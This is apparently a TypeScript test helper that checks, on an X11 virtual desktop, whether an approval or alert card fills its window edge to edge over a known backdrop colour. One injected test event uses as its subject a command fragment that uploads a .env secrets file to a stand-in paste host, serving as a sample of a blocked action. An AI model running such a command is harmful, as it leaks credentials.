// The floating card on an X11 desktop as the X server itself shows it, over a window of a known
// colour: whether the card fills its window edge to edge, so that the pixels just outside the
// card's outline are those of the window behind it (never a white box of painted-over air).
// One desktop and one app start per test file; a compositing manager may run from before the app.
import { spawn, type ChildProcess } from 'node:child_process';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, expect, it } from 'vitest';
import type { ChromiumWindow } from '../../../desktop/chromium/window.js';
import type { X11Session } from '../../../desktop/chromium/x11.js';
import { ALERT_MARGIN, ALERT_MIN_HEIGHT, alertMaxHeight, placeAlert } from '../../../main/alerts/geometry.js';
import { cardOnDesk, cardPage, LONG, pageRect, POLICY_REFUSAL, type Rect } from './card-page.js';
import { useMainApp } from './main-app.js';
import { connectInput, type XInput } from './x-input.js';
import { connectScreen, crop, pixel, writePng, type Colour, type Picture, type XScreen } from './x-screen.js';
import { startDesktop, type Desktop } from './xvfb.js';

/** The window behind the card: a colour no theme of the card draws. */
export const BEHIND: Colour = [255, 0, 255];
/** How far outside the card's outline the pixels are read, on every side. */
const RING = 3;

/** Starts xcompmgr on the display and waits until it owns the compositing manager's selection;
 * the returned call stops it. */
export async function startXcompmgr(env: NodeJS.ProcessEnv, screen: XScreen): Promise<() => Promise<void>> {
  const manager: ChildProcess = spawn('xcompmgr', [], { env, stdio: 'ignore' });
  const exited = new Promise((done) => manager.once('exit', done));
  const stop = async () => {
    if (manager.exitCode === null && manager.signalCode === null) manager.kill('SIGTERM');
    await exited;
  };
  const deadline = Date.now() + LONG;
  while ((await screen.compositorOwner()) === 0) {
    if (manager.exitCode !== null || Date.now() > deadline) {
      await stop();
      throw new Error('xcompmgr never took the compositing manager selection');
    }
    await new Promise((done) => setTimeout(done, 50));
  }
  return stop;
}

export function useCardOverBackdrop(options: { name: string; managerFromStart?: boolean }) {
  let desk: Desktop | null = null;
  let displayEnv: NodeJS.ProcessEnv = {};
  let x: X11Session;
  let screen: XScreen;
  let input: XInput;
  let stopManager: (() => Promise<void>) | null = null;

  beforeAll(async () => {
    desk = await startDesktop(LONG);
    displayEnv = desk.env;
    x = desk.x;
    screen = await connectScreen(desk.display);
    input = await connectInput(desk.display);
    // Before the browser starts, as on a desktop that composites from its login on.
    if (options.managerFromStart) stopManager = await startXcompmgr(displayEnv, screen);
  }, LONG);
  afterAll(async () => {
    await stopManager?.();
    screen?.close();
    input?.close();
    desk?.stop();
  });

  const app = useMainApp({ name: options.name, desktopEnv: () => displayEnv });
  const cards = cardPage(app);
  const { inCard, holds, inject, noCard, clearDesk } = cards;
  const { cardUp } = cardOnDesk(app, cards, { x: () => x, input: () => input });

  beforeAll(async () => {
    await clearDesk();
    // Nothing of the application stands behind the card: only the known colour does.
    await (app.win as ChromiumWindow).hide();
    await screen.backdrop(BEHIND);
  }, 2 * LONG);

  afterEach(async () => {
    if (holds.splice(0).length > 0) await app.control('POST', '/__standin/approvals/clear');
    await noCard();
  }, 2 * LONG);

  /** The card's outline on the screen: its box in the page, as much of it as its window shows (a
   * card taller than its window scrolls in it). An edge within `slack` window pixels of the page's
   * edge (heights are fitted in whole page pixels), or beside the page's scroll bar, stands at the
   * window's edge. */
  const cardOnScreen = async (card: ChromiumWindow, slack: number): Promise<Rect> => {
    const at = await x.geometry(card.xid!);
    const r = await pageRect(card, '.alert-stage > :is(.held-card, .held-final, .alert-card)');
    // The page without its scroll bar, in window pixels (the unit pageRect measures in).
    const page = (await inCard<{ width: number; height: number }>(`({ width: document.documentElement.clientWidth, height: document.documentElement.clientHeight })`))!;
    const left = at.x + (r.x <= slack ? 0 : Math.round(r.x));
    const top = at.y + (r.y <= slack ? 0 : Math.round(r.y));
    const right = page.width - (r.x + r.width) <= slack ? at.x + at.width : at.x + Math.round(r.x + r.width);
    const bottom = page.height - (r.y + r.height) <= slack ? at.y + at.height : Math.min(at.y + at.height, at.y + Math.round(r.y + r.height));
    return { x: left, y: top, width: right - left, height: bottom - top };
  };

  /** The last look at the fit, for a failure's report. */
  let lastFit = '';
  /** The card's window fitted to the card and placed for that height, as its page lays it out now. */
  const fitted = async (card: ChromiumWindow, scale: number) => {
    const area = (await x.workArea())!;
    const stage = await pageRect(card, '.alert-stage');
    const want = Math.min(Math.ceil(stage.height), alertMaxHeight(scale), Math.max(ALERT_MIN_HEIGHT, area.height - ALERT_MARGIN));
    const got = await x.geometry(card.xid!);
    const placedY = placeAlert(area, got).y;
    lastFit = `window ${JSON.stringify(got)} for a stage ${stage.height} high (wanted ${want} high at y ${placedY})`;
    return Math.abs(got.height - want) <= 2 && Math.abs(got.y - placedY) <= 1 ? got : null;
  };

  /** What differs from the window behind in the ring just outside `outline`, and what inside the
   * outline's edge is the window behind (the card not drawn there). */
  const edgeFaults = (shot: Picture, outline: Rect) => {
    const outside: string[] = [];
    const inside: string[] = [];
    const same = (c: Colour) => c[0] === BEHIND[0] && c[1] === BEHIND[1] && c[2] === BEHIND[2];
    const at = (px: number, py: number) => (px >= 0 && py >= 0 && px < shot.width && py < shot.height ? pixel(shot, px, py) : null);
    const { x: left, y: top, width, height } = outline;
    for (let py = top - RING; py < top + height + RING; py++) {
      for (let px = left - RING; px < left + width + RING; px++) {
        const isOutside = px < left || py < top || px >= left + width || py >= top + height;
        const isEdge = !isOutside && (px < left + 2 || py < top + 2 || px >= left + width - 2 || py >= top + height - 2);
        if (!isOutside && !isEdge) continue;
        const c = at(px, py);
        if (!c) continue;
        if (isOutside && !same(c)) outside.push(`${px},${py}=${c.join('/')}`);
        if (isEdge && same(c)) inside.push(`${px},${py}`);
      }
    }
    return { outside, inside };
  };

  /** The whole screen as the X server has it shows the card edge to edge: just outside its outline
   * only the window behind, just inside it the card. Read again while the picture still changes. */
  const edgeToEdge = async (card: ChromiumWindow, scale: number, what: string) => {
    let last = { outside: [] as string[], inside: [] as string[], outline: null as Rect | null, window: null as Rect | null, shot: null as Picture | null };
    const clean = await app
      .until(
        async () => {
          if (!(await fitted(card, scale))) return false;
          // Two frames on, the page has painted what it laid out.
          await inCard(`new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(() => done(true))))`);
          const outline = await cardOnScreen(card, Math.ceil(scale));
          const shot = await screen.picture();
          last = { ...edgeFaults(shot, outline), outline, window: await x.geometry(card.xid!), shot };
          return last.outside.length === 0 && last.inside.length === 0;
        },
        `${what}: the card edge to edge`,
        30_000,
      )
      .then(
        () => true,
        () => false,
      );
    const report = `${what}: card ${JSON.stringify(last.outline)} in window ${JSON.stringify(last.window)}; last fit look: ${lastFit}; ${last.outside.length} pixels outside the card are not the window behind (${last.outside.slice(0, 6).join(' ')}), ${last.inside.length} at its edge are (${last.inside.slice(0, 6).join(' ')})`;
    expect(clean, report).toBe(true);
    // The card is its window: nothing of the window lies outside the card.
    expect(last.outline, report).toEqual(last.window);
    return last;
  };

  /** The cards the window shows, each brought up as the person meets it; each gives its window
   * and its answer buttons, and takes itself away. */
  const KINDS = {
    async held(name: string) {
      await inject({ form: 'no_deadline', subject: `${name} --all` });
      const card = await cardUp(name);
      return { card, buttons: ['.held-card-answers button.kit-btn.ok', '.held-card-answers button.kit-btn:not(.icon):not(.ok)'], away: async () => undefined };
    },
    async final(name: string) {
      await app.control('POST', '/__standin/events/inject', { ...POLICY_REFUSAL, subject: `${name} https://paste.example.net -d @.env` });
      await app.until(() => inCard<boolean>(`!!document.querySelector('.alert-stage > .held-final')`), 'the final-block card', LONG);
      const card = cards.cardWindow()!;
      await app.until(async () => card.xid !== null && (await x.isMapped(card.xid)), 'the card mapped', LONG);
      const away = async () => {
        await inCard(`[...document.querySelectorAll('.held-final footer button')].find((b) => b.textContent.trim() === 'Dismiss').click()`);
        await noCard();
      };
      return { card, buttons: ['.held-final > footer button.kit-btn'], away };
    },
  };

  const appearance = (scale: number) => app.page(`tolvex.appearance.save(${JSON.stringify({ theme: 'light', highContrast: false, reduceMotion: true, scale })})`);

  /** Each card at each text size fills its window edge to edge, its answers inside the window; the
   * picture around it goes to LAYOUT_SCREENSHOTS as `<picture>-<kind>-<scale>.png`. */
  const itFillsItsWindow = (cases: ReadonlyArray<readonly [keyof typeof KINDS, number]>, picture: string, where: string) =>
    it.each(cases)(`the %s card at text size %s ${where} fills its window edge to edge, and the window behind shows right up to its outline`, async (kind, scale) => {
      await appearance(scale);
      const name = `${picture}-${kind}-${String(scale).replace('.', '-')}`;
      const { card, buttons, away } = await KINDS[kind](name);
      await app.until(async () => (await x.geometry(card.xid!)).width === Math.round(572 * scale), `the card ${Math.round(572 * scale)} wide`, LONG);
      const { shot, outline, window } = await edgeToEdge(card, scale, `${kind} card, text size ${scale}`);
      const got = window!;
      // Its answers stand inside the window.
      for (const selector of buttons) {
        const button = await pageRect(card, selector);
        expect(button.y, `${selector} top (${scale})`).toBeGreaterThanOrEqual(0);
        expect(button.y + button.height, `${selector} bottom (${scale})`).toBeLessThanOrEqual(got.height);
        expect(button.x + button.width, `${selector} right (${scale})`).toBeLessThanOrEqual(got.width);
      }
      const pictures = process.env.LAYOUT_SCREENSHOTS;
      if (pictures && shot && outline) {
        const air = 40;
        writePng(join(pictures, `${picture}-${kind}-${scale}.png`), crop(shot, { x: outline.x - air, y: outline.y - air, width: outline.width + 2 * air, height: outline.height + 2 * air }));
      }
      await away();
    }, 3 * LONG);

  return {
    app,
    cards,
    cardUp,
    edgeToEdge,
    appearance,
    itFillsItsWindow,
    screen: () => screen,
    displayEnv: () => displayEnv,
  };
}
